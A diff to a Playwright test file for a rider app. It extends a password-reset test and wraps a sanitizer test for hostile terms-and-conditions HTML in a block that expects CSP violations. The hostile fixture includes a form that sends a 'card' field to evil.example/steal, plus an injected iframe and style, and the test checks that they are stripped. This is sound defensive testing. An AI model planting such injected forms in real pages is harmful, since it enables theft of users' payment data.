@@ -202,7 +202,21 @@ test('in cloud mode the code comes from the phone verification and resend waits 
 
     await verify.locator('input[name=otp]').fill(await smsCode(office, `+91${otherRider.mobile}`));
     await verify.getByRole('button', { name: 'Verify and Proceed' }).click();
-    await expect(page.getByTestId('set-password')).toBeVisible({ timeout: 6000 });
+    const reset = page.getByTestId('set-password');
+    await expect(reset).toBeVisible({ timeout: 6000 });
+
+    // The verification's one-time ticket goes with the new password, and it opens the account.
+    const newPassword = 'Cloud#Reset2024';
+    await reset.locator('input[name=new-password]').fill(newPassword);
+    await reset.locator('input[name=confirm-password]').fill(newPassword);
+    const sent = page.waitForRequest((request) => request.url().endsWith('/reset_password'));
+    await reset.getByRole('button', { name: 'Set Password' }).click();
+    expect(new URLSearchParams((await sent).postData() ?? '').get('reset_token')).toMatch(/^[\w-]{43}$/);
+    await expect(snackbar(page).getByText('Password reset successfully')).toBeVisible();
+    const login = page.getByTestId('login').last();
+    await expect(reset).toHaveCount(0, { timeout: 5000 });
+    await signIn(login, languages.en, { mobile: otherRider.mobile, password: newPassword });
+    await expect(page.getByTestId('home')).toBeVisible({ timeout: 8000 });
   } finally {
     office.ops('auth-mode', '1');
   }
@@ -306,41 +320,46 @@ test.describe('policy pages', () => {
     '<form action="https://evil.example/steal"><input name="card"></form>' +
     '<iframe src="https://evil.example/"></iframe><style>body{display:none}</style>';
 
-  test('the terms run no script, a "javascript:" link opens nothing and a web link opens outside', async ({
-    page,
-  }) => {
-    await page.route('**/admin/rider/app/v1/api/get_settings', async (route) => {
-      const body = route.request().postData() ?? '';
-      if (!body.includes('rider_terms_conditions')) return route.continue();
-      return route.fulfill({ json: { error: false, message: '', data: hostile } });
+  test.describe('with hostile terms', () => {
+    // The handler in the hostile terms is refused by the sanitizer and, behind it, by the policy.
+    test.use({ expectedCspViolations: [/inline event handler|script-src-attr inline/] });
+
+    test('the terms run no script, a "javascript:" link opens nothing and a web link opens outside', async ({
+      page,
+    }) => {
+      await page.route('**/admin/rider/app/v1/api/get_settings', async (route) => {
+        const body = route.request().postData() ?? '';
+        if (!body.includes('rider_terms_conditions')) return route.continue();
+        return route.fulfill({ json: { error: false, message: '', data: hostile } });
+      });
+      await page
+        .context()
+        .route('https://www.lumtaro.com/**', (route) => route.fulfill({ body: 'terms page' }));
+      await openLogin(page);
+      await page.getByRole('button', { name: 'Terms & Conditions' }).click();
+
+      const html = page.getByTestId('policy-html');
+      await expect(html.getByRole('heading', { name: 'Terms' })).toBeVisible();
+      await expect(page.getByRole('heading', { name: 'Terms & Conditions' })).toBeVisible();
+      expect(await html.evaluate((node) => node.innerHTML)).not.toMatch(
+        /<script|<iframe|<form|<style|onerror|style=|javascript:/i,
+      );
+      await settled(page, 'terms-hostile-en');
+
+      const popups: string[] = [];
+      page.on('popup', (popup) => popups.push(popup.url()));
+      const before = page.url();
+      await html.getByText('A bad link').click();
+      await page.waitForTimeout(300);
+      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
+      expect(page.url()).toBe(before);
+      expect(popups).toEqual([]);
+
+      const popup = page.waitForEvent('popup');
+      await html.getByText('The full terms').click();
+      expect((await popup).url()).toBe('https://www.lumtaro.com/rider-terms');
+      expect(page.url()).toBe(before);
     });
-    await page
-      .context()
-      .route('https://www.lumtaro.com/**', (route) => route.fulfill({ body: 'terms page' }));
-    await openLogin(page);
-    await page.getByRole('button', { name: 'Terms & Conditions' }).click();
-
-    const html = page.getByTestId('policy-html');
-    await expect(html.getByRole('heading', { name: 'Terms' })).toBeVisible();
-    await expect(page.getByRole('heading', { name: 'Terms & Conditions' })).toBeVisible();
-    expect(await html.evaluate((node) => node.innerHTML)).not.toMatch(
-      /<script|<iframe|<form|<style|onerror|style=|javascript:/i,
-    );
-    await settled(page, 'terms-hostile-en');
-
-    const popups: string[] = [];
-    page.on('popup', (popup) => popups.push(popup.url()));
-    const before = page.url();
-    await html.getByText('A bad link').click();
-    await page.waitForTimeout(300);
-    expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
-    expect(page.url()).toBe(before);
-    expect(popups).toEqual([]);
-
-    const popup = page.waitForEvent('popup');
-    await html.getByText('The full terms').click();
-    expect((await popup).url()).toBe('https://www.lumtaro.com/rider-terms');
-    expect(page.url()).toBe(before);
   });
 
   for (const code of ['en', 'hi'] as const) {
